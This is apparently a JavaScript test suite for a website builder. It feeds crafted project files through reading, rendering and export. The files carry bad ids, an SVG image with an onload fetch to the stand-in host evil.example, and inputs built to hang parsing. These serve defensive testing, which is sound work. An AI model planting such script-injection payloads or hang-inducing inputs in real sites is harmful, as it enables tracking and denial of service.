// Crafted project files put through everything that follows opening one: reading, drawing every
// page on the canvas and in export, the style sheets, the format version and saving.
import test from 'node:test';
import assert from 'node:assert/strict';
import './support/dom.js';
import { readDocument } from '../document/read.js';
import { isIdForm } from '../document/ids.js';
import { projectFileText } from '../document/format.js';
import { allSections, pageList, visitElements } from '../document/tree.js';
import { canvasStyleRules, renderPageBody, siteStyleSheet } from '../render/index.js';
import { exportFileSet } from '../export/files.js';

const crafted = { toString: 1, valueOf: 1 };
const text = (id, words, props = {}) => ({ id, type: 'text', props: { text: words, ...props } });

function file({ pages = 1, words = 'Fresh bread', nav = true, ids = (n) => n } = {}) {
  return JSON.stringify({
    formatVersion: 6,
    site: {
      settings: { siteName: 'Bakery', nav: { enabled: nav, button: { show: true, text: 'Call', link: '#s0' } } },
      pages: Array.from({ length: pages }, (_, p) => ({
        id: ids(`p${p}`), name: 'Page', inNav: true, navLabel: `Page ${p}`,
        sections: [{
          id: ids(`s${p}`), inNav: true, navLabel: 'Top',
          rows: [{ id: ids(`r${p}`), elements: [text(ids(`e${p}`), words), { id: ids(`c${p}`), type: 'card', props: { children: [text(ids(`k${p}`), 'In a card')] } }] }],
        }],
      })),
      ...(pages > 1 ? { footer: { id: ids('f'), sectionType: 'footer', inNav: true, navLabel: 'Footer', rows: [] } } : {}),
    },
  });
}

// Everything that follows opening a file; returns the HTML of the first page on the canvas.
function openAndDraw(text, { everything = true } = {}) {
  const { doc, error } = readDocument(text);
  assert.equal(error, undefined);
  const first = renderPageBody(doc, pageList(doc)[0], { editing: true, selection: { kind: 'element', id: 'e0' } });
  canvasStyleRules(doc);
  if (everything) {
    for (const page of pageList(doc)) renderPageBody(doc, page, { editing: false });
    siteStyleSheet(doc);
    exportFileSet(doc);
    projectFileText(doc);
  }
  return { doc, first };
}

test('ids that are not strings of the id form get new ones, and nothing after reading throws', () => {
  const bad = [crafted, 42, null, '', 'a"b', 'x y', 'x'.repeat(101), ['el-1']];
  for (const id of bad) {
    const { doc, first } = openAndDraw(file({ pages: 2, ids: () => id }));
    const ids = [...pageList(doc), ...allSections(doc)].map((thing) => thing.id);
    visitElements(doc, (element, row) => ids.push(element.id, row.id));
    assert.ok(ids.every(isIdForm), `${JSON.stringify(id)}: ${ids}`);
    assert.match(first, /Fresh bread/);
    assert.match(first, /In a card/);
  }
  const good = readDocument(file({ pages: 2 })).doc;
  assert.deepEqual(pageList(good).map((page) => page.id), ['p0', 'p1']);
  assert.equal(good.site.footer.id, 'f');
});

test('an id used twice keeps its first owner, pages first, and the later ones get new ids', () => {
  const { doc } = openAndDraw(file({ pages: 2, ids: (id) => (id === 'p1' ? 'p1' : { p0: 'home', s0: 'p1', r0: 'home', e0: 'e0', c0: 'e0' }[id] ?? 'same') }));
  const [home, second] = pageList(doc);
  assert.deepEqual([home.id, second.id], ['home', 'p1'], 'pages keep theirs, for the "page:" links');
  const ids = [...pageList(doc), ...allSections(doc), ...allSections(doc).flatMap((section) => section.rows)].map((thing) => thing.id);
  visitElements(doc, (element) => ids.push(element.id));
  assert.equal(new Set(ids).size, ids.length, ids.join(' '));
  assert.equal(home.sections[0].rows[0].elements[0].id, 'e0', 'the first of two elements keeps its id');
  assert.match(exportFileSet(doc).find((f) => f.name === 'index.html').data, /Fresh bread[\s\S]*In a card/);
});

test('a scripted SVG picture reads as no picture everywhere, and a placeholder picture stays', () => {
  const scripted = 'data:image/svg+xml;utf8,' + encodeURIComponent('<svg xmlns="http://www.w3.org/2000/svg" onload="fetch(\'//evil.example\')"><rect/></svg>');
  const placeholder = 'data:image/svg+xml;utf8,' + encodeURIComponent('<svg xmlns="http://www.w3.org/2000/svg" width="8" height="6"><rect width="8" height="6" fill="#e7ddcf"/></svg>');
  const doc = JSON.parse(file());
  doc.site.settings.favicon = scripted;
  doc.site.pages[0].sections[0].background = { type: 'image', image: scripted };
  doc.site.pages[0].sections[0].rows.push({ id: 'r-pics', elements: [
    { id: 'e-bad', type: 'image', props: { src: scripted, alt: 'Bad' } },
    { id: 'e-good', type: 'image', props: { src: placeholder, alt: 'Good' } },
  ] });
  doc.site.pages[0].sections[0].rows[0].elements[1].props.background = { type: 'image', image: scripted };
  const files = exportFileSet(readDocument(JSON.stringify(doc)).doc);
  const svgs = files.filter((f) => f.name.endsWith('.svg'));
  assert.equal(svgs.length, 1);
  assert.equal(new TextDecoder().decode(svgs[0].data), decodeURIComponent(placeholder.split(',')[1]));
  const index = files.find((f) => f.name === 'index.html').data;
  assert.doesNotMatch(index, /onload|rel="icon"|background-image/);
  assert.match(index, /<div class="placeholder">Bad<\/div>/);
});

// Processor time (microseconds) of the quickest of three runs of work. Processor time, unlike the
// clock, does not grow when other programs share the machine.
function quickest(work) {
  let best = Infinity;
  for (let run = 0; run < 3; run++) {
    const start = process.cpuUsage();
    work();
    const used = process.cpuUsage(start);
    best = Math.min(best, used.user + used.system);
  }
  return best;
}

// Files that once took minutes, each made at a size; opening and drawing the first page must
// grow in step with the file. Eight times the size may take at most 32 times as long: work in
// step with the size takes about 8 times, work that grows with its square 64 times.
const growing = {
  'rich text nested deep': (n) => file({ words: '<b>'.repeat(n * 20) + 'deep' }),
  'text made of tags': (n) => file({ words: '<i>x</i><p>'.repeat(n * 40) }),
  'line breaks in a list item': (n) => file({ words: `<ul><li>a${'<br>'.repeat(n)}b</li></ul>` }),
  'pages of one name in the menu': (n) => file({ pages: n / 4 }),
  'a colour of spaces': (n) => file({ words: `<span style="color:rgb(1,2,3,${' '.repeat(n * 20)}x">y</span>` }),
};

// The time limits only stop a run that hangs; the size check above is the real test.
test('crafted files that once hung open and draw with work in step with their size', { timeout: 300_000 }, () => {
  for (const [name, make] of Object.entries(growing)) {
    const small = make(1000);
    const large = make(8000);
    openAndDraw(small, { everything: false });
    const ratio = quickest(() => openAndDraw(large, { everything: false })) / quickest(() => openAndDraw(small, { everything: false }));
    assert.ok(ratio < 32, `${name}: eight times the size took ${ratio.toFixed(1)} times as long`);
  }
});

test('the crafted files at full size open and draw, and the two one-page ones export', { timeout: 300_000 }, () => {
  const onePage = [file({ words: '<b>'.repeat(100_000) + 'deep' }), file({ words: '<i>x</i><p>'.repeat(450_000) })];
  for (const text of onePage) assert.match(openAndDraw(text).first, /cw-section/);
  // Every page of this one carries a menu of 3,000 entries, so its export is large by nature.
  assert.match(openAndDraw(file({ pages: 3000 }), { everything: false }).first, /cw-section/);
});
